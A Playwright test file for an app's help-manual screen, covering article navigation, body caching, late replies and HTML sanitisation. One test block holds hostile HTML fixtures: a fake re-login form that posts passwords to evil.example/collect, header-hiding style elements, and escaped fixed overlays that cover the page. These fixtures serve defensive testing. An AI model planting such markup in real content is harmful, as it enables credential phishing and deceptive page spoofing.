import { Locator } from '@playwright/test';
import { expect, tapBack, test, visiblePage } from './support';
import { ENTRY_PATH, USAGE, openManual, rowsOf, tabs } from './manual-helpers';

test.describe('a manual entry', () => {
  const bar = (detail: Locator) => ({ pre: detail.locator('[data-pre]'), next: detail.locator('[data-next]') });

  test('turns from the first entry to the last and back, each box only where there is a neighbour', async ({
    page,
    control,
  }) => {
    const manual = await openManual(page);
    await control.reset();
    await rowsOf(manual, 0).first().click();
    const detail = visiblePage(page);
    const { pre, next } = bar(detail);
    await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[0]);
    await expect(detail.locator('[data-entry-body]')).toContainText('输入注册邮箱和密码即可登录');
    await expect(pre).toHaveCount(0);
    await expect(next).toHaveText(`下一篇${USAGE[1]}`);

    for (let i = 1; i < USAGE.length; i++) {
      await next.click();
      await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[i]);
      await expect(pre).toHaveText(`上一篇${USAGE[i - 1]}`);
      if (i < USAGE.length - 1) await expect(next).toHaveText(`下一篇${USAGE[i + 1]}`);
    }
    await expect(next).toHaveCount(0);

    await pre.click();
    await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[3]);
    await expect(detail.locator('[data-entry-body]')).toContainText('按月、按日和按时间段');
    const asked = (await control.requests({ path: ENTRY_PATH })).map((r) => r.query['id']);
    // The way back opens a body already read, from the phone.
    expect(asked).toEqual(['101', '102', '103', '104', '105']);
  });

  test('a late reply for an entry turned away from does not replace the one shown', async ({ page, control }) => {
    const manual = await openManual(page);
    await control.script({ server: 'content', path: ENTRY_PATH, delayMs: 1500 });
    await rowsOf(manual, 0).first().click();
    const detail = visiblePage(page);
    await detail.locator('[data-next]').click();
    await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[1]);
    await expect.poll(async () => (await control.requests({ path: ENTRY_PATH })).length).toBe(2);
    await page.waitForTimeout(2000);
    await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[1]);
    await expect(detail.locator('[data-entry-body]')).toContainText('异常企业');
    // The late body still went to its own entry: turning back shows it without asking.
    await detail.locator('[data-pre]').click();
    await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[0]);
    expect(await control.requests({ path: ENTRY_PATH })).toHaveLength(2);
  });

  test('a body read once opens without the server; an empty body is asked for each time', async ({ page, control }) => {
    const manual = await openManual(page);
    await control.reset();
    await tabs(manual).nth(1).click();
    await expect(rowsOf(manual, 1).first()).toBeInViewport();
    await rowsOf(manual, 1).nth(1).click();
    await expect(visiblePage(page).locator('[data-entry-body]')).toContainText('断电');
    await tapBack(page);
    await rowsOf(manual, 1).nth(1).click();
    await expect(visiblePage(page).locator('[data-entry-body]')).toContainText('断电');
    expect((await control.requests({ path: ENTRY_PATH })).map((r) => r.query['id'])).toEqual(['202']);

    await tapBack(page);
    await control.script({
      server: 'content',
      path: ENTRY_PATH,
      json: { data: { id: 203, title: '如何添加组员？', content: '' } },
      times: 2,
    });
    for (let visit = 0; visit < 2; visit++) {
      await rowsOf(manual, 1).nth(2).click();
      await expect(visiblePage(page).locator('[data-entry-title]')).toHaveText('如何添加组员？');
      await tapBack(page);
    }
    expect((await control.requests({ path: ENTRY_PATH })).map((r) => r.query['id'])).toEqual(['202', '203', '203']);
  });

  test('markup that could run script in a body does not run', async ({ page, policy }) => {
    // Reading the body in the page already meets its handler attribute, which the policy refuses:
    // some Chromium versions report that, newer ones do not.
    policy.allowRefusal(/inline event handler|script-src-attr/);
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const manual = await openManual(page);
    await tabs(manual).nth(1).click();
    await expect(rowsOf(manual, 1).first()).toBeInViewport();
    await rowsOf(manual, 1).nth(3).click();
    const body = visiblePage(page).locator('[data-entry-body]');
    await expect(body).toContainText('请检查网络连接后下拉刷新页面。');
    await expect(body.locator('a', { hasText: '点击重试' })).toBeVisible();
    await body.locator('a', { hasText: '点击重试' }).click();
    expect(await body.evaluate((el) => el.querySelectorAll('script, [onerror], [href^="javascript:"]').length)).toBe(0);
    await page.waitForTimeout(300);
    expect(dialogs).toEqual([]);
  });
});
test.describe('a hostile manual body', () => {
  // What a body may keep: a picture, a link and an inline colour.
  const KEPT =
    '<p><img src="assets/imgs/mine/1.jpg" alt="示意图"><a href="https://example.org/more">更多</a>' +
    '<span style="color: rgb(200, 0, 0)">红字</span></p>';
  const BODIES: [string, string][] = [
    [
      'a sign-in form with a password field',
      '<p>会话已过期，请重新登录</p><form action="https://evil.example/collect" method="post">' +
        '<input name="user"><input type="password" name="pw"><select><option>1</option></select>' +
        '<textarea></textarea><button type="submit">登录</button></form>',
    ],
    [
      'a style element hiding the header',
      '<style>ion-header, ion-toolbar { display: none !important }</style>' +
        '<svg width="1" height="1"><style>ion-header { visibility: hidden }</style></svg>',
    ],
    [
      'a fixed box covering the page',
      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">官方通知</div>',
    ],
    [
      'a fixed box spelt with escapes and !important',
      '<div style="POSIT\\69ON : Fix\\65 d !IMPORTANT; top: 0; left: 0; width: 100vw; height: 100vh; ' +
        'z-index: 99999; background: #fff">假标题栏</div>',
    ],
    ['a box taking the launch screen id', '<div id="splash">启动中</div>'],
  ];

  for (const [what, markup] of BODIES) {
    test(`${what} is shown inert`, async ({ page, control }) => {
      const manual = await openManual(page);
      await control.script({
        server: 'content',
        path: ENTRY_PATH,
        json: { data: { id: 101, title: USAGE[0], content: markup + KEPT } },
      });
      await rowsOf(manual, 0).first().click();
      const detail = visiblePage(page);
      const body = detail.locator('[data-entry-body]');
      await expect(body.getByRole('link', { name: '更多' })).toHaveAttribute('href', 'https://example.org/more');
      await expect(body.locator('form, input, button, select, textarea, style')).toHaveCount(0);

      const header = detail.locator('ion-header');
      await expect(header).toBeVisible();
      await expect(detail.locator('[data-entry-title]')).toHaveText(USAGE[0]);
      // The title bar is on top wherever it is touched, once the page has slid in.
      const uncovered = () =>
        header.evaluate((el) => {
          const box = el.getBoundingClientRect();
          const y = box.top + box.height / 2;
          return [box.left + 8, box.left + box.width / 2, box.right - 8].map((x) => {
            const hit = document.elementFromPoint(x, y);
            return hit && el.contains(hit) ? 'header' : (hit?.outerHTML.slice(0, 80) ?? 'nothing');
          });
        });
      await expect.poll(uncovered).toEqual(['header', 'header', 'header']);
      // Nothing of the body is lifted out of the content below the title bar (a fixed box starts at the top).
      const reachIntoTitleBar = () =>
        detail.evaluate((view) => {
          const titleBarEnd = view.querySelector('ion-header')!.getBoundingClientRect().bottom;
          const shown = view.querySelector('[data-entry-body]')!;
          const highest = Math.min(
            ...[shown, ...shown.querySelectorAll('*')].map((e) => e.getBoundingClientRect().top),
          );
          return Math.max(0, titleBarEnd - highest);
        });
      await expect.poll(reachIntoTitleBar).toBe(0);

      const picture = body.getByRole('img', { name: '示意图' });
      await expect(picture).toBeVisible();
      await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
      await expect(body.getByText('红字')).toHaveCSS('color', 'rgb(200, 0, 0)');
    });
  }
});
